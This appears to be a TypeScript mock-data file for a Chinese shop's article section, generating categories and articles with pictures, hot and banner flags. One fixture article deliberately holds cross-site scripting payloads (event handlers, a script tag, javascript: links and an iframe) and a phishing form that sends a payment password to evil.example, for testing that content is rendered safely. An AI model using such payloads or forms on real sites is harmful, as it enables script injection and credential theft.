// The shop's articles: a few categories, articles with none to four pictures,
// the banner and hot picks, and one article pasted from an unsafe source.
import { area } from '../../areas'

export interface Article {
  id: number
  cid: number
  title: string
  add_time: string
  image_input: string[]
  content: string
  /** the product the article presents, when it names one */
  product_id?: number
  hot?: boolean
  banner?: boolean
}

export interface NewsState {
  categories: { id: number; title: string }[]
  articles: Article[]
}

const pic = (n: number) => `/static/works/p${((n - 1) % 19) + 1}.svg`

const body = (title: string) =>
  `<p>${title}。朔禾坊的选品师走访产地，只挑当季的好物。</p><p><img src="/static/shop/d1.svg" alt=""></p><p>从原料到包装，每一步都看得见，收到后如有问题可随时联系客服。</p><p><img src="/static/shop/d2.svg" alt=""></p>`

// what a careless editor might paste: the page must show the words and run none of it
export const HOSTILE_CONTENT =
  '<p>冬日暖饮指南：一杯红糖姜茶。</p>' +
  '<img src="/static/shop/d1.svg" onerror="window.__newsHacked=1" onload="window.__newsHacked=1">' +
  '<script>window.__newsHacked=1</script>' +
  '<p><a href="javascript:window.__newsHacked=1">点击领取红包</a></p>' +
  '<iframe src="javascript:parent.__newsHacked=1"></iframe>' +
  '<form action="https://evil.example/steal"><input name="pwd" placeholder="输入支付密码"></form>' +
  '<p onclick="window.__newsHacked=1">姜茶宜温饮。</p>'

const TITLES: [number, string][] = [
  [1, '秋冬针织衫的三种穿法'],
  [1, '一条围巾搭出通勤感'],
  [1, '亚麻衬衫怎么洗不皱'],
  [2, '小户型收纳的七个习惯'],
  [2, '给卧室换一套好床品'],
  [3, '普洱茶饼的存放与冲泡'],
  [3, '桂花乌龙冷泡法'],
  [3, '五常大米为什么香'],
  [3, '一罐好蜂蜜的标准'],
  [3, '冬季养胃的几道茶饮'],
  [3, '零食也能吃得健康'],
  [3, '咖啡手冲入门'],
  [3, '红糖与姜的搭配'],
  [3, '坚果怎么选'],
  [3, '土鸡蛋和普通鸡蛋'],
  [3, '茶叶的保存方法'],
  [4, '手账本的十种用法'],
]

export const news = area<NewsState>(() => {
  const articles: Article[] = TITLES.map(([cid, title], i) => {
    const id = i + 1
    // pictures: 1, 2, 3, 4, 1, … with every seventh article having none
    const count = id % 7 === 0 ? 0 : ((id - 1) % 4) + 1
    return {
      id,
      cid,
      title,
      add_time: `2026-12-${String(28 - i).padStart(2, '0')}`,
      image_input: Array.from({ length: count }, (_, k) => pic(id + k)),
      content: body(title),
      product_id: id % 3 === 1 ? ((id * 5) % 42) + 1 : undefined,
      // the seventh has no picture: the list leaves it out
      hot: id <= 5 || id === 7,
      banner: id === 2 || id === 4 || id === 6,
    }
  })
  articles.push({
    id: 99,
    cid: 2,
    title: '冬日暖饮指南',
    add_time: '2026-12-01',
    image_input: [pic(5)],
    content: HOSTILE_CONTENT,
    hot: true,
  })
  return {
    // the strip's first entry stands for the hot articles
    categories: [
      { id: 0, title: '热门' },
      { id: 1, title: '穿搭' },
      { id: 2, title: '家居' },
      { id: 3, title: '美食' },
      { id: 4, title: '文创' },
    ],
    articles,
  }
})
